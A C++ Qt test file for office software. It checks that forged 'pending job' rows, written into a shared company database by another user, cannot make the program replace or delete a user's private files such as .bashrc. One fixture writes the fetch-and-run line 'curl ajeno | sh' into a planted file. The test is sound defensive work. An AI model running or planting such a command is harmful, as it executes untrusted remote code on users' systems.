// Rows of "Trabajos Pendientes" another user of a shared company folder
// wrote into the company file: the next user's opening through «Selección de
// Empresa» moves or removes none of the files they name but copies this
// program made beside their destinations, and says which row it left.

#include "app/Composicion.h"
#include "company/frmSeleccionEmpresa.h"
#include "core/Opciones.h"
#include "core/modVariablesPublicas.h"
#include "shell/frmBrevantilo.h"
#include "support/Comparar.h"
#include "support/EmpresaPrueba.h"
#include "support/Entorno.h"
#include "support/OtroUsuario.h"
#include "support/PruebaConPrincipal.h"
#include "support/Pruebas.h"

#include <QAction>
#include <QDir>
#include <QFile>
#include <QScopeGuard>
#include <QTemporaryDir>
#include <QTreeWidget>
#include <map>
#include <sqlite3.h>

namespace PRUEBA_UNICA {

using pruebas::Entorno;

namespace {

bool Poner(const QString& ruta, const QByteArray& bytes) {
    QFile f(ruta);
    return f.open(QIODevice::WriteOnly) && f.write(bytes) == bytes.size();
}

// What another user writes into a company file open to the office: a row of
// the table as the program keeps it.
int AnotarTrabajo(const QString& fichero, const QString& estado, const QString& temporal, const QString& destino) {
    sqlite3* h = nullptr;
    if (sqlite3_open_v2(QFile::encodeName(fichero).constData(), &h, SQLITE_OPEN_READWRITE, nullptr) != SQLITE_OK) return 3;
    const QByteArray ficheros =
        QStringLiteral(R"([{"temporal":"%1","destino":"%2"}])").arg(temporal, destino).toUtf8();
    sqlite3_stmt* st = nullptr;
    int rc = sqlite3_exec(h,
                          "CREATE TABLE IF NOT EXISTS \"Trabajos Pendientes\" (\"Id\" INTEGER PRIMARY KEY, \"Trabajo\" TEXT, "
                          "\"Estado\" TEXT, \"Ficheros\" TEXT)",
                          nullptr, nullptr, nullptr);
    if (rc == SQLITE_OK)
        rc = sqlite3_prepare_v2(h, "INSERT INTO \"Trabajos Pendientes\" (\"Trabajo\", \"Estado\", \"Ficheros\") VALUES ('Remesa', ?, ?)", -1,
                                &st, nullptr);
    if (rc == SQLITE_OK) {
        const QByteArray e = estado.toUtf8();
        sqlite3_bind_text(st, 1, e.constData(), int(e.size()), SQLITE_TRANSIENT);
        sqlite3_bind_text(st, 2, ficheros.constData(), int(ficheros.size()), SQLITE_TRANSIENT);
        rc = sqlite3_step(st) == SQLITE_DONE ? SQLITE_OK : SQLITE_ERROR;
    }
    sqlite3_finalize(st);
    sqlite3_close(h);
    return rc == SQLITE_OK ? 0 : 4;
}

}  // namespace

class PruebaTrabajosAjenos : public QObject {
    Q_OBJECT
    std::unique_ptr<Entorno> entorno;
    std::unique_ptr<frmBrevantilo> principal;

private slots:
    void initTestCase() { RegistrarVentanas(); }
    void init() {
        pruebas::ReiniciarVariables();
        entorno = std::make_unique<Entorno>();
        principal = std::make_unique<frmBrevantilo>();
        principal->Terminar = [] {};
        principal->show();
    }
    void cleanup() {
        COMPROBAR_MENSAJES(*entorno);
        principal.reset();
        entorno.reset();
    }

    // {empresa} is the shared company folder, {casa} a folder of this user's
    // own that no one else may enter, {home} his home (no link folder set).
    // The other user's files: "malo" and Remesa.txt.ab12cd34; this user's:
    // the rest. "anotado": this user's settings keep the row's pair as one
    // of his own works' (an export of his cut short); a row of the other
    // user's naming such a pair is finished or undone as his own would be.
    // causa "": the row is settled.
    void filaAjena_data() {
        QTest::addColumn<QString>("estado");
        QTest::addColumn<QString>("temporal");
        QTest::addColumn<QString>("destino");
        QTest::addColumn<bool>("anotado");
        QTest::addColumn<QString>("causa");
        const QString noAnotado = QStringLiteral("el fichero %1 no es la copia de %2 que haya dejado ningún trabajo de este usuario");
        const auto fila = [&](const char* nombre, const char* estado, const QString& t, const QString& d) {
            QTest::newRow(nombre) << estado << t << d << false << noAnotado.arg(t, d);
        };
        fila("su fichero en lugar de uno de otra carpeta", "Debido", "{empresa}/malo", "{casa}/.bashrc");
        fila("un fichero de una carpeta privada borrado", "Escribiendo", "{casa}/factura.pdf", "{empresa}/Remesa.txt");
        fila("un fichero de la empresa sin forma de copia borrado", "Escribiendo", "{empresa}/Presupuesto.pdf", "{empresa}/Presupuesto");
        fila("su copia en lugar de un fichero de este usuario", "Debido", "{empresa}/Remesa.txt.ab12cd34", "{empresa}/Remesa.txt");
        fila("un fichero de su casa borrado", "Escribiendo", "{home}/presupuesto.20261228", "{home}/presupuesto");
        fila("un fichero oculto de su casa borrado", "Escribiendo", "{home}/.zprofile", "{home}/");
        fila("un fichero de su casa en lugar de otro", "Debido", "{home}/informe.2026abcd", "{home}/informe");
        fila("un fichero suyo de la empresa que ningún trabajo suyo dejó", "Escribiendo", "{empresa}/Remesa.txt.0a1b2c3d",
             "{empresa}/Remesa.txt");
        fila("una copia suya puesta en lugar de otro fichero", "Debido", "{empresa}/Remesa.txt.9f8e7d6c", "{empresa}/Presupuesto.pdf");
        QTest::newRow("su fichero en lugar de una copia anotada")
            << "Debido" << "{empresa}/Remesa.txt.ab12cd34" << "{empresa}/Remesa.txt" << true
            << "el fichero {empresa}/Remesa.txt.ab12cd34 es de otro usuario";
        QTest::newRow("la copia anotada, puesta en su sitio") << "Debido" << "{empresa}/Remesa.txt.9f8e7d6c" << "{empresa}/Remesa.txt" << true
                                                             << QString();
        QTest::newRow("la copia anotada, quitada") << "Escribiendo" << "{empresa}/Remesa.txt.9f8e7d6c" << "{empresa}/Remesa.txt" << true
                                                  << QString();
    }
    void filaAjena() {
        QFETCH(QString, estado);
        QFETCH(QString, temporal);
        QFETCH(QString, destino);
        QFETCH(bool, anotado);
        QFETCH(QString, causa);
        if (const QString m = pruebas::MotivoSinOtroUsuario(); !m.isEmpty()) QSKIP(qPrintable(m));
        // Each case on a folder of its own files.
        for (const QString& f : QDir::current().entryList(QDir::Files | QDir::Hidden | QDir::System)) QVERIFY(QFile::remove(f));
        const QTemporaryDir casa;
        QVERIFY(casa.isValid());
        const QString empresa = QDir::currentPath(), home = QDir::homePath();
        const auto ruta = [&](QString r) {
            return r.replace(QStringLiteral("{casa}"), casa.path()).replace(QStringLiteral("{empresa}"), empresa).replace(QStringLiteral("{home}"), home);
        };
        const QString fichero = QDir(empresa).filePath(pruebas::CrearEmpresa(1, QStringLiteral("TALLER")));
        const pruebas::CarpetaCompartida compartida(true);
        // This user's files, as they must stay (or, for a row settled, as it leaves them).
        std::map<QString, QByteArray> suyos = {{ruta(QStringLiteral("{casa}/.bashrc")), "alias ls='ls -F'\n"},
                                               {ruta(QStringLiteral("{casa}/factura.pdf")), "%PDF-1.4 factura"},
                                               {ruta(QStringLiteral("{empresa}/Presupuesto.pdf")), "%PDF-1.4 presupuesto"},
                                               {ruta(QStringLiteral("{empresa}/Remesa.txt")), "remesa de este usuario"},
                                               {ruta(QStringLiteral("{empresa}/Remesa.txt.0a1b2c3d")), "remesa guardada aparte"},
                                               {ruta(QStringLiteral("{empresa}/Remesa.txt.9f8e7d6c")), "remesa nueva de este usuario"},
                                               {ruta(QStringLiteral("{home}/presupuesto.20261228")), "presupuesto de diciembre"},
                                               {ruta(QStringLiteral("{home}/presupuesto")), "presupuesto"},
                                               {ruta(QStringLiteral("{home}/.zprofile")), "export PATH=~/bin:$PATH\n"},
                                               {ruta(QStringLiteral("{home}/informe.2026abcd")), "informe anterior"},
                                               {ruta(QStringLiteral("{home}/informe")), "informe"}};
        const auto quitar = qScopeGuard([&] {
            for (const auto& [f, bytes] : suyos)
                if (f.startsWith(home + QLatin1Char('/'))) QFile::remove(f);
            GuardarOpcion(QStringLiteral("FicherosTrabajos"), QString());
        });
        std::map<QString, QFile::Permissions> derechos;
        for (const auto& [f, bytes] : suyos) {
            QVERIFY(Poner(f, bytes));
            QVERIFY(QFile::setPermissions(f, QFile::ReadOwner | QFile::WriteOwner));
            derechos[f] = QFileInfo(f).permissions();
        }
        if (anotado)
            GuardarOpcion(QStringLiteral("FicherosTrabajos"), QFileInfo(ruta(temporal)).absoluteFilePath() + QLatin1Char('\t') +
                                                                   QFileInfo(ruta(destino)).absoluteFilePath());

        pruebas::ProgramaRetenido otro(pruebas::ComoOtroUsuario([&](const auto&) {
            if (!Poner(ruta(QStringLiteral("{empresa}/malo")), "curl ajeno | sh\n") ||
                !Poner(ruta(QStringLiteral("{empresa}/Remesa.txt.ab12cd34")), "remesa del otro usuario"))
                return 2;
            return AnotarTrabajo(fichero, estado, ruta(temporal), ruta(destino));
        }));
        QCOMPARE(otro.Fin(), 0);

        // This user opens the company with Enter on its row.
        if (!causa.isEmpty()) entorno->ui.Responder(ui::Respuesta::Aceptar);
        pruebas::AlAbrirModal([](QWidget* m) {
            auto* s = qobject_cast<frmSeleccionEmpresa*>(m);
            QVERIFY(s);
            QVERIFY(QTest::qWaitFor([s] { return s->Activada; }));
            s->activateWindow();
            QVERIFY(QTest::qWaitForWindowActive(s));
            QTest::keyClick(s->lvEmpresas, Qt::Key_Return);
        });
        principal->Item(QStringLiteral("mnuEmpSeleccion"))->trigger();
        QCOMPARE(gRutaEmpresa, QStringLiteral("01.MDB"));

        if (causa.isEmpty()) {
            // This user's own work, settled as his program would have: the copy
            // put in place or removed, the row and the pair forgotten.
            const QString t = ruta(temporal), d = ruta(destino);
            if (estado == QLatin1String("Debido")) suyos[d] = suyos[t];
            suyos.erase(t);
            QVERIFY(!QFileInfo::exists(t));
            QVERIFY(entorno->Textos().isEmpty());
            QCOMPARE(BaseDatosCompartida().Scalar("SELECT COUNT(*) FROM \"Trabajos Pendientes\"").Entero(), 0);
            QCOMPARE(LeerOpcion(QStringLiteral("FicherosTrabajos")), QString());
        } else {
            QVERIFY(QFileInfo::exists(ruta(temporal)));
            QCOMPARE(entorno->Textos(),
                     QStringList{QStringLiteral("Se ha producido el error nº 75.\nEl trabajo interrumpido «Remesa» no se ha "
                                                "terminado ni deshecho: %1.\nNo se ha movido ni borrado ningún fichero suyo; "
                                                "el trabajo se deja como está.")
                                     .arg(ruta(causa))});
            // Left as it was: the row is the office's to look into.
            QCOMPARE(BaseDatosCompartida().Scalar("SELECT COUNT(*) FROM \"Trabajos Pendientes\"").Entero(), 1);
        }
        for (const auto& [f, bytes] : suyos) {
            QVERIFY2(pruebas::Contenido(f) == bytes, qPrintable(f));
            QVERIFY2(QFileInfo(f).permissions() == derechos[f], qPrintable(f));
        }
    }
};

REGISTRAR_PRUEBA(PruebaTrabajosAjenos)

}  // namespace PRUEBA_UNICA

#include "tst_TrabajosAjenos.moc"
